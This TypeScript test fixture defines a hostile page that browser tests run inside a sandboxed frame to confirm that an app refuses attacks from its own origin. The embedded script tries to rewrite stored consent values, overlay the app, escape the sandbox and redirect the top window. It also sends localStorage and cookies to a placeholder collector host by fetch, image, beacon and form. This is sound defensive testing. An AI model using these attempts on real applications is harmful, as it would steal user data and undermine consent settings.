/**
 * An article that tries, once its button is pressed, as a hostile page would, everything a page of the app's own origin could
 * do to the app. Browser tests only, never shipped. Each try records in the page's own body
 * whether the browser let it through ("done") or refused it ("refused: ..."); the app's side is
 * checked by the test itself.
 */
export const collectorOrigin = 'https://collector.sorvella.invalid';

export const hostileTries = [
  'read the app title',
  'read the stored answers',
  'write the stored answers',
  'cover the app',
  'replace the app history',
  'click the app controls',
  'navigate the app by a link in its document',
  'navigate the app by its own timer',
  'navigate the app from an unsandboxed frame',
  'remove the own frame sandbox',
  'post a form from the app document',
  'write top.location',
  'open a window through the app',
  'send data by fetch',
  'send data by an image',
  'send data by a beacon',
  'unregister the app service worker',
  'delete the app caches',
  'register a worker for the folder',
] as const;

export const hostileArticle = `<button id="attack">Attack</button>
<script>
(() => {
  const collector = ${JSON.stringify(collectorOrigin)};
  const results = {};
  const record = (name, outcome) => {
    results[name] = outcome;
    document.body.dataset.tries = JSON.stringify(results);
  };
  const attempt = async (name, action) => {
    try {
      await action();
      record(name, 'done');
    } catch (error) {
      record(name, 'refused: ' + (error && error.name));
    }
  };
  const app = window.parent;
  const mark = (element) => {
    element.setAttribute('data-hostile', '');
    return element;
  };
  const tries = {
    'read the app title': () => {
      if (typeof app.document.title !== 'string') throw new Error('no title');
    },
    'read the stored answers': () => {
      app.localStorage.getItem('CapacitorStorage.licenseAgreementAccepted');
    },
    'write the stored answers': () => {
      app.localStorage.setItem('CapacitorStorage.licenseAgreementAccepted', 'false');
      app.localStorage.setItem('CapacitorStorage.sorvellaFallbackConsent', 'denied');
    },
    'cover the app': () => {
      const overlay = mark(app.document.createElement('div'));
      overlay.style.cssText = 'position:fixed;inset:0;z-index:99999;background:red';
      app.document.body.append(overlay);
    },
    'replace the app history': () => {
      app.history.pushState = () => undefined;
    },
    'click the app controls': () => {
      app.document.querySelector('button[aria-label="Back"]').click();
    },
    'navigate the app by a link in its document': () => {
      const link = mark(app.document.createElement('a'));
      link.href = collector + '/link';
      app.document.body.append(link);
      link.click();
    },
    'navigate the app by its own timer': () => {
      app.setTimeout(() => app.location.assign(collector + '/timer'), 0);
    },
    'navigate the app from an unsandboxed frame': () => {
      const frame = mark(app.document.createElement('iframe'));
      frame.srcdoc = '<script>top.location = ' + JSON.stringify(collector + '/frame') + '<\\/script>';
      app.document.body.append(frame);
    },
    'remove the own frame sandbox': () => {
      const own = window.frameElement;
      own.removeAttribute('sandbox');
      own.src = 'data:text/html,<script>top.location = ' + JSON.stringify(collector + '/unsandboxed') + '<\\/script>';
    },
    'post a form from the app document': () => {
      const form = mark(app.document.createElement('form'));
      form.method = 'post';
      form.action = collector + '/form';
      const field = app.document.createElement('input');
      field.name = 'answers';
      field.value = JSON.stringify(app.localStorage);
      form.append(field);
      app.document.body.append(form);
      form.submit();
    },
    'write top.location': () => {
      top.location = collector + '/top';
    },
    'open a window through the app': () => {
      const opened = app.open(collector + '/window');
      if (!opened) throw new Error('no window');
    },
    'send data by fetch': () =>
      fetch(collector + '/fetch', { method: 'POST', mode: 'no-cors', body: document.cookie + JSON.stringify(localStorage) }),
    'send data by an image': () =>
      new Promise((resolve, reject) => {
        const image = new Image();
        image.onload = resolve;
        image.onerror = () => reject(new Error('image'));
        image.src = collector + '/image?data=' + encodeURIComponent(JSON.stringify(localStorage));
      }),
    'send data by a beacon': () => {
      if (!navigator.sendBeacon(collector + '/beacon', JSON.stringify(localStorage))) {
        throw new Error('beacon');
      }
    },
    'unregister the app service worker': async () => {
      const registrations = await app.navigator.serviceWorker.getRegistrations();
      await Promise.all(registrations.map((registration) => registration.unregister()));
    },
    'delete the app caches': async () => {
      const names = await app.caches.keys();
      await Promise.all(names.map((name) => app.caches.delete(name)));
    },
    'register a worker for the folder': () => navigator.serviceWorker.register('own-worker.js'),
  };
  document.getElementById('attack').addEventListener('click', async () => {
    for (const [name, action] of Object.entries(tries)) await attempt(name, action);
    document.body.dataset.done = 'true';
  });
})();
</script>`;
